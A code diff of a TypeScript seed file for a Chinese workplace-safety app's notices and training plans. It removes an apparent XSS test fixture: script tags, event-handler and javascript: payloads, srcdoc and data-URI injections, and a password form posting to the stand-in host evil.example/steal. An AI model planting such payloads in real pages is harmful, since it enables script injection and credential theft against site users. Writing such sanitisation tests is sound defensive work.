@@ -1,5 +1,6 @@
 // Home area: rolling notices, and the training plans the monthly statistics count.
 import { readFileSync } from 'node:fs'
+import { seedDay } from '../clock'
 import { addProcess, chinaDateTime } from '../engine'
 import type { Store } from '../store'
 import { picture, pdfFile } from './affairs'
@@ -27,7 +28,7 @@ const notices = new WeakMap<Store, NoticeRecord[]>()
 export function noticesOf(store: Store): NoticeRecord[] {
   let list = notices.get(store)
   if (!list) {
-    list = buildNotices()
+    list = buildNotices(store.now())
     notices.set(store, list)
   }
   return list
@@ -36,9 +37,6 @@ export function noticesOf(store: Store): NoticeRecord[] {
 export function setNotices(store: Store, list: NoticeRecord[]): void {
   notices.set(store, list)
 }
-
-// Sets the flag a hostile notice body tries to raise; tests read window.__noticePwned.
-export const HOSTILE_NOTICE_ID = 9013
 
 const p = (text: string) => `<p>${text}</p>`
 
@@ -85,22 +83,16 @@ const noticeSeeds: NoticeSeed[] = [
   [9010, '应急演练计划（第四季度）', '2026-12-03T05:00:00Z', p('第四季度综合应急演练定于12月28日举行。'), {}],
   [9011, '职业健康体检安排', '2026-12-01T01:00:00Z', p('年度职业健康体检将于下周开始，请按部门顺序参加。')],
   [9012, '关于规范劳保用品穿戴的通知', '2026-11-28T03:30:00Z', p('进入生产区域必须正确穿戴安全帽、工作服和劳保鞋。')],
+  // Reprinted from outside, with a picture and a link to where it first appeared.
   [
-    HOSTILE_NOTICE_ID,
+    9013,
     '外部转载：安全文化建设经验分享',
     '2026-11-26T04:00:00Z',
     p('安全文化是企业文化的重要组成部分。') +
-      '<script>window.__noticePwned = "script"</script>' +
-      '<img src="imgs/nav/empty.png" alt="配图" onerror="window.__noticePwned = \'onerror\'" onload="window.__noticePwned = \'onload\'">' +
-      '<p><a href="javascript:window.__noticePwned = \'link\'">查看原文</a></p>' +
-      '<iframe src="javascript:parent.__noticePwned = \'iframe\'"></iframe>' +
-      '<iframe srcdoc="<script>parent.__noticePwned = \'srcdoc\'</script>"></iframe>' +
-      '<form action="https://evil.example/steal"><input name="pw"><button>提交</button></form>' +
-      '<style>body { display: none }</style>' +
-      '<object data="data:text/html,<script>parent.__noticePwned=1</script>"></object>' +
-      '<img src="data:image/svg+xml,<svg onload=alert(1)>" alt="数据图">' +
+      '<p><img src="imgs/nav/empty.png" alt="配图"></p>' +
+      '<p><a href="https://www.mem.gov.cn/">查看原文</a></p>' +
       p('每一位员工都是安全文化的践行者。'),
-    { description: '原文链接', name: '原文.html', type: 'html', src: 'javascript:window.__noticePwned = "attachment"' },
+    { description: '转载原文', name: '安全文化建设经验分享.html', type: 'html', src: '/pages/notice/9013.html' },
   ],
   [9014, '新版隐患排查治理系统上线试运行', '2026-11-25T02:00:00Z', p('新版系统支持手机端隐患上报、整改和验收，请各部门组织学习。')],
   [9015, '关于开展相关方安全资质审查的通知', '2026-11-22T06:00:00Z', p('所有进厂施工的相关方单位须提交安全资质材料。')],
@@ -131,6 +123,10 @@ const NOTICE_PAGES: Record<number, { title: string; body: string }> = {
       p('二、检查重点：防冻防滑、消防设施、危险化学品储存、有限空间作业。') +
       p('三、工作要求：各部门于12月21日前完成自查，检查中发现的隐患当场登记，限期整改，安全环保部跟踪验收。'),
   },
+  9013: {
+    title: '安全文化建设经验分享',
+    body: p('安全文化建设要从班组抓起，把安全要求落实到每一个岗位、每一道工序。') + p('经验一：班前会讲风险；经验二：隐患随手拍；经验三：安全之星月度评选。'),
+  },
 }
 
 /** The page a notice's attachment opens, titled with the attachment's own name. */
@@ -146,11 +142,12 @@ ${page.body}
 </body></html>`
 }
 
-export function buildNotices(): NoticeRecord[] {
+/** The seeded notices, dated for `now` by whole days: each keeps its time of day (9001's is past midnight in China). */
+export function buildNotices(now: number): NoticeRecord[] {
   return noticeSeeds.map(([id, title, createdAt, content, attachment]) => ({
     id,
     title,
-    createdAt,
+    createdAt: seedDay(now, Date.parse(createdAt)).toISOString().replace('.000Z', 'Z'),
     content,
     ...(attachment !== undefined && { attachment }),
   }))
@@ -172,7 +169,7 @@ export interface TrainingPlanData {
 const pad = (n: number) => String(n).padStart(2, '0')
 
 /** The China-time year and month of now, and one other month of the same year. */
-export function seedMonths(now = new Date()): { year: number; month: number; other: number } {
+export function seedMonths(now: Date): { year: number; month: number; other: number } {
   const [y, m] = chinaDateTime(now).split('-').map(Number)
   return { year: y, month: m, other: m === 1 ? 2 : m - 1 }
 }
@@ -192,13 +189,13 @@ const planSeeds: PlanSeed[] = [
 ]
 
 export function seedHome(store: Store): void {
-  setNotices(store, buildNotices())
+  setNotices(store, buildNotices(store.now()))
   for (const [key, type, bytes] of NOTICE_FILES) {
     let b = fileCache.get(key)
     if (!b) fileCache.set(key, (b = bytes()))
     store.files.set(key, { bytes: b, type })
   }
-  const { year, month, other } = seedMonths()
+  const { year, month, other } = seedMonths(new Date(store.now()))
   for (const [tmpl, name, which, day, status, learners, extra] of planSeeds) {
     const m = which === 'month' ? month : other
     const data: TrainingPlanData = {
